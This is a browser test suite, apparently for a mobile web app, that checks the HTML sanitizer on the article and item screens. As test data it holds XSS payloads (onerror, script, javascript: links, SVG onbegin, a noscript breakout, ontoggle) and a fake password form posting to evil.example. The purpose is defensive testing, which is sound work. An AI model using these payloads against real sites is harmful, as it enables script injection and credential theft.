/*
 * Feeds hostile HTML to the article and item screens by answering their API requests inside the
 * browser, then inspects what was rendered. The three suites follow one plan: open a phone page,
 * start recording the sanitizer library's downloads, stub the reply, and then navigate, because a
 * listener or route added after the navigation would miss the load. The payloads written here set
 * window.__hacked if one of their scripts runs, so an undefined flag means none did. The recorded
 * downloads tell which sanitizer worked: an empty list for the browser's own, one entry for the
 * library.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { ARTICLE_CASES } from '../src/platform/browser/html.cases';
import {
  accessibilityFindings,
  baseUrl,
  launchBrowser,
  phonePage,
  policyViolations,
  screen,
} from './browser';

// An article that tries to cover the app and collect a password.
const HOSTILE = `
<p>正文开始</p>
<div class="overlay" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #222; color: #fff">遮罩</div>
<form action="https://evil.example/collect"><p>请输入密码</p><input type="password" name="pw"><button>提交</button></form>
<style>.tab-bar { display: none !important; }</style>
<img src="/static/empty.png" onerror="window.__hacked = 1">`;

/**
 * Tested against a pathname: /assets/html-3fa9.js matches, while /assets/html-x/y.js does not,
 * because the middle part may not hold a slash.
 */
const LIBRARY = /\/assets\/html-[^/]+\.js$/;

/** Scripts the page fetched whose address matches `pattern`. */
function scriptsFetched(page: Page, pattern: RegExp): string[] {
  // The caller gets this very array, still empty, and it fills as requests go out. Call this
  // before the navigation and read the result after it. Repeated fetches are kept, so the length
  // also counts downloads.
  const seen: string[] = [];
  page.on('request', (req) => {
    // Testing the pathname leaves a query string out, which would otherwise defeat the pattern's
    // closing anchor.
    if (req.resourceType() === 'script' && pattern.test(new URL(req.url()).pathname)) seen.push(req.url());
  });
  return seen;
}

/**
 * The article screen reads its HTML from data.info.content; the item reply further down carries
 * content directly under data.
 */
function articleReply(content: string) {
  return JSON.stringify({ code: 1, msg: '', data: { info: { title: '公告', content } } });
}

const hacked = (page: Page) => page.evaluate(() => (window as unknown as { __hacked?: number }).__hacked);

describe('an article from the server', () => {
  let browser: Browser;
  let page: Page;
  let library: string[];

  beforeAll(async () => {
    browser = await launchBrowser();
    page = await phonePage(browser);
    library = scriptsFetched(page, LIBRARY);
    await page.route('**/api/index/news_detail**', (route) =>
      route.fulfill({ contentType: 'application/json', body: articleReply(HOSTILE) }),
    );
  });
  afterAll(async () => {
    await browser?.close();
  });

  it('stays inside its box and brings nothing to fill in', async () => {
    await page.goto(baseUrl() + 'pages/news/news_detail?ori=notice');
    await expect.poll(() => screen(page).innerText()).toContain('正文开始');
    const article = await screen(page).locator('.rich-text').boundingBox();
    const overlay = await screen(page).locator('.rich-text .overlay').boundingBox();
    // boundingBox gives null for an element that is not visible; this check is what makes the
    // non-null assertions below hold.
    expect(article && overlay).toBeTruthy();
    // Placed and clipped by the article: the header above it stays visible and tappable.
    expect(overlay!.y).toBeGreaterThanOrEqual(article!.y);
    const header = await screen(page).locator('.page-header [data-test="back"]').boundingBox();
    // Asks which element is topmost at the middle of the back button. closest() walks upwards, so
    // hitting an icon inside the button counts as the button.
    const onTop = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test="back"]') !== null,
      [header!.x + header!.width / 2, header!.y + header!.height / 2],
    );
    expect(onTop).toBe(true);
    // Buttons are counted inside the article alone, since the app has buttons of its own; forms
    // and password fields may appear nowhere on the page.
    expect(await page.locator('form, input[type="password"], .rich-text button').count()).toBe(0);
    expect(await hacked(page)).toBeUndefined();
    // Chromium sanitizes by itself: the library stays off the download.
    expect(library).toEqual([]);
    expect(await accessibilityFindings(page)).toEqual([]);
    // Chromium reports the handler of the hostile markup while parsing it for the sanitizer; the
    // policy blocks it, a second line of defence. Nothing else may be reported.
    const reports = await policyViolations(page);
    expect(reports.filter((r) => !/script-src-attr|inline event handler/.test(r))).toEqual([]);
  });
});

describe('each rule of the article sanitizer', () => {
  let browser: Browser;

  beforeAll(async () => {
    browser = await launchBrowser();
  });
  afterAll(async () => {
    await browser?.close();
  });

  // One article carries the whole table, so a single page load tests it. The wrapper divs keep the
  // results apart and in table order.
  const combined = ARTICLE_CASES.map(([html]) => `<div class="case">${html}</div>`).join('');

  it.each([
    ['the browser', false],
    ['the library, where the browser has no sanitizer', true],
  ])('holds with %s', async (_, withoutBuiltIn) => {
    const page = await phonePage(browser);
    if (withoutBuiltIn) {
      // An init script runs before the page's own scripts, so the app already finds parseHTML gone
      // when it looks for it.
      await page.addInitScript(() => {
        delete (Document as unknown as { parseHTML?: unknown }).parseHTML;
      });
    }
    const library = scriptsFetched(page, LIBRARY);
    await page.route('**/api/index/news_detail**', (route) =>
      route.fulfill({ contentType: 'application/json', body: articleReply(combined) }),
    );
    await page.goto(baseUrl() + 'pages/news/news_detail?ori=notice');
    const cases = screen(page).locator('.rich-text > .case');
    // evaluateAll does not wait for elements, so the count has to settle first.
    await expect.poll(() => cases.count()).toBe(ARTICLE_CASES.length);
    const shown = await cases.evaluateAll((els) => els.map((el) => el.innerHTML));
    expect(shown).toEqual(ARTICLE_CASES.map(([, out]) => out));
    expect(library.length).toBe(withoutBuiltIn ? 1 : 0);
    expect(await hacked(page)).toBeUndefined();
    await page.context().close();
  });
});

describe('an item with hostile HTML', () => {
  let browser: Browser;

  beforeAll(async () => {
    browser = await launchBrowser();
  });
  afterAll(async () => {
    await browser?.close();
  });

  it('shows its words and pictures, and none of its scripts runs', async () => {
    const page = await phonePage(browser);
    const library = scriptsFetched(page, LIBRARY);
    // Each payload sets its own number, so a failure names the one that ran. The link's 3 needs a
    // click that never comes here; the markup check at the end covers it.
    const content = `<p>肩颈放松，舒缓疲劳</p>
<img src="/static/empty.png" onerror="window.__hacked = 1">
<script>window.__hacked = 2</script>
<a href="javascript:window.__hacked = 3">详情</a>
<svg><animate onbegin="window.__hacked = 4" attributeName="x" dur="1s"></animate></svg>
<noscript><p title="</noscript><img src=x onerror=window.__hacked=5>"></p></noscript>
<details open ontoggle="window.__hacked = 6"><summary>须知</summary>自带毛巾</details>`;
    await page.route('**/api/goods/item_info**', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          code: 1,
          msg: '',
          data: { title: '肩颈推拿', price: '128.00', number_sales: 3, logo: '', content, spec_list: '[]' },
        }),
      }),
    );
    await page.goto(baseUrl() + 'pages/technician/project?id=1&wid=1');
    const article = screen(page).locator('.rich-text');
    await expect.poll(() => article.innerText()).toContain('肩颈放松');
    // innerText leaves out text that is not rendered, so these words are really visible.
    expect(await article.innerText()).toContain('自带毛巾');
    // Time for a picture's error and an animation's start to fire, were their handlers kept.
    await page.waitForTimeout(1500);
    expect(await hacked(page)).toBeUndefined();
    // Exactly one picture: the first has lost its onerror, and the one hidden in the noscript
    // title must not have come to life.
    expect(await article.locator('img').evaluateAll((els) => els.map((el) => el.outerHTML))).toEqual([
      '<img src="/static/empty.png" alt="">',
    ]);
    const html = await article.innerHTML();
    expect(html).not.toMatch(/onerror|onbegin|ontoggle|<script|javascript:|<svg|<noscript/i);
    expect(library).toEqual([]);
    await page.context().close();
  });
});
